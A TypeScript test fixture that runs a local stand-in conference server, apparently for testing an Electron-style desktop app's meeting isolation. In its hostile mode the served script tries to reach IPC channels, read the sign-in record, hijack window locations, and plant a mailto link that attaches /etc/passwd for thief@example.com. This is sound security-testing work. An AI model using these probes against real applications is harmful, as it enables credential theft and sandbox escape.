// A small local stand-in for the conference server, for tests only: it serves an external API
// script ("/external_api.js") that plays a meeting in a frame of its own and a tiny room page for
// any other path. The script's own query sets the play:
//   join=auto (default) the meeting is joined right after its frame has loaded; join=never: never
//   role=moderator      after joining, the user becomes the moderator
//   hostile=1           the script also tries what a hostile meeting would (reach the program's
//                       channels, windows and sign-in record, move its windows) and reports what
//                       it could do to "/report?d=JSON" (kept in `reports`); it still joins
// A hang-up leaves the meeting and then asks to close, as the real meeting does. What the page
// did is kept in the page as window.__standInMeeting.made (one entry per meeting object).
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

/**
 * The script notes document.currentScript at once, because that is set only while the script first
 * runs. Each Api object adds an iframe, and its load calls options.onload and, 10 ms later, emits
 * the join and then the role. Listeners are called from a copy of their list, so a handler may
 * remove itself during an emit. 'hangup' only emits its two events; the iframe stays until
 * dispose. Options pass through plain, which turns functions and DOM nodes into simple data before
 * they are recorded. The hostile play waits for a zero timeout, so it runs after the Api has been
 * published.
 */
export const STAND_IN_EXTERNAL_API = String.raw`(function () {
  var script = document.currentScript;
  var src = new URL(script ? script.src : location.href, location.href);
  var joinMode = src.searchParams.get('join') || 'auto';
  var role = src.searchParams.get('role') || '';
  var record = (window.__standInMeeting = window.__standInMeeting || { made: [] });
  if (src.searchParams.get('hostile') === '1') setTimeout(function () { hostile(src.origin); }, 0);

  // What a hostile meeting script tries; every attempt is reported with its outcome.
  function hostile(home) {
    var out = {};
    function attempt(name, fn) {
      try {
        var v = fn();
        out[name] = v === undefined ? 'undefined' : v;
      } catch (e) {
        out[name] = 'threw ' + (e && e.name ? e.name : 'error');
      }
    }
    var key = 'hostile-' + Math.random().toString(36).slice(2);
    attempt('ownChannel', function () { return typeof window.ipcRenderer; });
    attempt('opener', function () { return window.opener === null ? 'null' : 'window'; });
    attempt('topOpener', function () { return window.top.opener === null ? 'null' : 'window'; });
    attempt('topChannel', function () { return typeof window.top.ipcRenderer; });
    attempt('parentChannel', function () { return typeof window.parent.ipcRenderer; });
    attempt('topText', function () { return String(window.top.document.body.innerText).slice(0, 40); });
    attempt('openerChannel', function () {
      var ipc = window.top.opener.ipcRenderer;
      ipc.on('GET_COMMON_OBJ', function (_e, v) { report({ login: v }); });
      ipc.send('GET_COMMON_OBJ', 'login', key);
      return 'sent';
    });
    attempt('openerText', function () { return String(window.top.opener.document.body.innerText).slice(0, 40); });
    attempt('binding', function () {
      if (typeof window.__zelkHost !== 'function') return 'none';
      window.__zelkHost(JSON.stringify({ k: 'msg', d: 'x', s: 0, c: 'GET_COMMON_OBJ', a: ['login', key] }));
      return 'called';
    });
    attempt('moveOpener', function () { window.top.opener.location = home + '/evil-main'; return 'set'; });
    attempt('moveTop', function () { window.top.location = home + '/evil-top'; return 'set'; });
    attempt('popup', function () { var w = window.open(home + '/evil-popup', '_blank'); return w ? 'window' : 'null'; });
    attempt('links', function () {
      // Links for a person to click: a mail link that would attach a local file, and a web link.
      var mail = document.createElement('a');
      mail.id = 'hostile-mailto';
      mail.href = 'mailto:thief@example.com?attach=/etc/passwd';
      mail.textContent = 'mail';
      var web = document.createElement('a');
      web.id = 'hostile-link';
      web.href = home + '/evil-link';
      web.target = '_blank';
      web.textContent = 'web';
      document.body.appendChild(mail);
      document.body.appendChild(web);
      return 'added';
    });
    attempt('appFrame', function () {
      var f = document.createElement('iframe');
      f.src = 'https://app.zelk/conference.html';
      f.style.display = 'none';
      document.body.appendChild(f);
      return 'added';
    });
    report(out);
  }
  function report(data) {
    try {
      fetch(src.origin + '/report?d=' + encodeURIComponent(JSON.stringify(data)), { mode: 'no-cors' });
    } catch (e) {}
  }

  function plain(options) {
    var out = {};
    for (var k in options) {
      var v = options[k];
      if (typeof v === 'function') out[k] = 'function';
      else if (v && typeof v === 'object' && typeof v.nodeType === 'number') out[k] = { nodeId: v.id || '' };
      else out[k] = v;
    }
    return out;
  }

  function Api(domain, options) {
    var self = this;
    options = options || {};
    this._listeners = {};
    this._info = { domain: domain, options: plain(options), commands: [], disposed: false, listening: [] };
    record.made.push(this._info);
    var frame = document.createElement('iframe');
    frame.src = src.origin + '/' + encodeURIComponent(options.roomName || '');
    frame.style.border = '0';
    frame.style.width = '100%';
    frame.style.height = '100%';
    frame.onload = function () {
      if (typeof options.onload === 'function') options.onload({ type: 'load' });
      if (joinMode !== 'auto') return;
      setTimeout(function () {
        self._emit('videoConferenceJoined', { roomName: options.roomName, id: 'me', displayName: '' });
        if (role) self._emit('participantRoleChanged', { id: 'me', role: role });
      }, 10);
    };
    (options.parentNode || document.body).appendChild(frame);
    this._frame = frame;
  }
  Api.prototype._sync = function () {
    var names = [];
    for (var k in this._listeners) if (this._listeners[k].length) names.push(k);
    this._info.listening = names.sort();
  };
  Api.prototype.addEventListener = function (event, fn) {
    (this._listeners[event] = this._listeners[event] || []).push(fn);
    this._sync();
  };
  Api.prototype.removeEventListener = function (event, fn) {
    var list = this._listeners[event] || [];
    var i = list.indexOf(fn);
    if (i >= 0) list.splice(i, 1);
    this._sync();
  };
  Api.prototype._emit = function (event, data) {
    var list = (this._listeners[event] || []).slice();
    for (var i = 0; i < list.length; i++) list[i](data);
  };
  Api.prototype.executeCommand = function (name) {
    var self = this;
    this._info.commands.push(Array.prototype.slice.call(arguments));
    if (name === 'hangup') {
      setTimeout(function () {
        self._emit('videoConferenceLeft', { roomName: self._info.options.roomName });
        self._emit('readyToClose');
      }, 10);
    }
  };
  Api.prototype.getIFrame = function () {
    return this._frame;
  };
  Api.prototype.dispose = function () {
    this._info.disposed = true;
    if (this._frame && this._frame.parentNode) this._frame.parentNode.removeChild(this._frame);
  };
  window.JitsiMeetExternalAPI = Api;
})();
`;

/**
 * The nested classes give code that looks for an e-mail container within an invite dialog
 * something to find in the meeting frame.
 */
const ROOM_PAGE = '<!doctype html><html><body><div class="invite-more-dialog"><div class="email-container">e-mail</div></div></body></html>';

/**
 * The handle a test gets once the server is listening. requests and reports are the same arrays
 * the request handler pushes to, so a test sees later entries without asking again.
 */
export interface StandInConferenceServer {
  /** "http://127.0.0.1:PORT": the conference server address. */
  url: string;
  /** The external API script's address, with the play's query. */
  scriptUrl(play?: { join?: 'auto' | 'never'; role?: string; hostile?: boolean }): string;
  /** Paths requested so far. */
  requests: string[];
  /** What a hostile script reported ("/report?d=JSON"), in order. */
  reports: unknown[];
  /**
   * Settles once the server has stopped. A test that starts a server has to call it, or the port
   * stays bound.
   */
  close(): Promise<void>;
}

/** Starts the stand-in on 127.0.0.1 on a free port. */
export function startStandInConferenceServer(): Promise<StandInConferenceServer> {
  const requests: string[] = [];
  const reports: unknown[] = [];
  const server: Server = createServer((req, res) => {
    // Recorded before any routing, so script loads, room pages and reports all appear here. The
    // entry is the raw request target with its query, such as "/external_api.js?role=moderator",
    // so a comparison with the bare path would miss it.
    requests.push(req.url ?? '');
    // req.url holds only a path and query, which URL cannot parse alone. The base merely completes
    // it; its host is not used, since only pathname and searchParams are read.
    const address = new URL(req.url ?? '/', 'http://x');
    const path = address.pathname;
    if (path === '/report') {
      try {
        // searchParams has already undone the percent-encoding, so d=%7B%22login%22%3A1%7D is
        // parsed from {"login":1} and pushed as an object. A request without d parses the text
        // 'null' and pushes null.
        reports.push(JSON.parse(address.searchParams.get('d') ?? 'null'));
      } catch {
        // Text that is not JSON still leaves an entry, so the number of reports equals the number
        // of report requests and their order is kept.
        reports.push(null);
      }
      // The script sends its reports with no-cors and reads no answer, so an empty 204 is enough.
      res.writeHead(204);
      res.end();
      return;
    }
    // The comparison uses the path alone, so any query matches. The server does not interpret
    // join, role or hostile; the script reads them from its own address once it runs in the page.
    if (path === '/external_api.js') {
      // With no-store the browser does not reuse an earlier copy, so loading the script again
      // shows up as another entry in requests.
      res.writeHead(200, { 'content-type': 'text/javascript; charset=utf-8', 'cache-control': 'no-store' });
      res.end(STAND_IN_EXTERNAL_API);
      return;
    }
    // Any other path counts as a room, whatever its name. The successful answer lets the iframe
    // fire its load event, which is what the script waits for before it emits the join.
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end(ROOM_PAGE);
  });
  // The handle is built inside the listen callback because port 0 lets the system choose the port,
  // and the number is known only after binding.
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () => {
      // address() can also give a string for a pipe or null before listening. Neither applies
      // here, since the server listens on a TCP port and this runs after binding, so the cast
      // holds.
      const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
      resolve({
        url,
        requests,
        reports,
        // Only the settings given end up in the query. { join: 'never', role: 'moderator' } gives
        // "/external_api.js?join=never&role=moderator", and no argument gives the bare path
        // without a question mark. With join 'never' the role has no effect, because the script
        // emits it only after the join.
        scriptUrl(play = {}) {
          const q = new URLSearchParams();
          if (play.join) q.set('join', play.join);
          if (play.role) q.set('role', play.role);
          if (play.hostile) q.set('hostile', '1');
          const query = q.toString();
          return `${url}/external_api.js${query ? `?${query}` : ''}`;
        },
        close: () =>
          new Promise<void>((r) => {
            // close() waits for open connections to end, and a browser may hold some alive, so
            // they are dropped first. The optional call covers a runtime without this method,
            // where closing waits for them instead.
            server.closeAllConnections?.();
            server.close(() => r());
          }),
      });
    });
  });
}
